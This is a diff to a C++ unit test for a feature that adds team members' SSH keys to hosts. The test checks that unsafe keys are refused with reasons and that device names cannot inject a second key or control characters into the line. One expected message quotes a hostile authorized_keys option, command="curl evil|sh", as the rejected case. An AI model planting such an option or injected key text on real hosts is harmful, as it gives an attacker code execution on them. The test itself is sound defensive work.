@@ -311,15 +311,25 @@ TEST_F(LetInSheetTest, OnlySoundMemberKeysAreOfferedAndNamesCannotBreakTheLine) 
   ASSERT_EQ(sheet->offered().size(), 1u);
   EXPECT_EQ(sheet->offered()[0].first.deviceID, "DEV-N");
   std::vector<std::string> notOffered;
-  for (const auto& key : sheet->notOffered()) notOffered.push_back(key.deviceID);
+  for (const auto& key : sheet->notOffered()) notOffered.push_back(key.key.deviceID);
   EXPECT_EQ(notOffered, (std::vector<std::string>{"DEV-X", "DEV-Y", "DEV-Z"}));
+  // Each says why, and shows the fingerprint of the blob its text holds.
+  const auto listed = sheet->notOffered();
+  EXPECT_EQ(listed[0].why,
+            "Its key carries options before the key (command=\"curl evil|sh\"); a member's key is put on a host as a "
+            "plain key only.");
+  EXPECT_EQ(listed[0].fingerprint, HostLine::fingerprint(letInBlob("x")));
+  EXPECT_EQ(listed[1].why, "Its key is not a public key of a kind a host takes.");
+  EXPECT_EQ(listed[2].why, "Its listing key is not a public key of a kind a host takes.");
   answer(0, {});
   sheet->setWanted(sheet->offered()[0], true);
   sheet->save();
   ASSERT_EQ(sent_.size(), 2u);
   ASSERT_EQ(sent_[1].request.add_size(), 1);
   const std::string& line = sent_[1].request.add(0);
-  EXPECT_TRUE(line.starts_with("ssh-ed25519 " + letInBlob("n") + " Tovrel team Lab: Mira on box ssh-ed25519 AAAA]0;x "));
+  // The device's name holds a key's start: left out, the line stays one key.
+  EXPECT_TRUE(line.starts_with("ssh-ed25519 " + letInBlob("n") + " Tovrel team Lab: Mira on box AAAA]0;x norvo-team="))
+      << line;
   for (char c : line) EXPECT_GE(static_cast<unsigned char>(c), 0x20) << "no control character";
 }
 
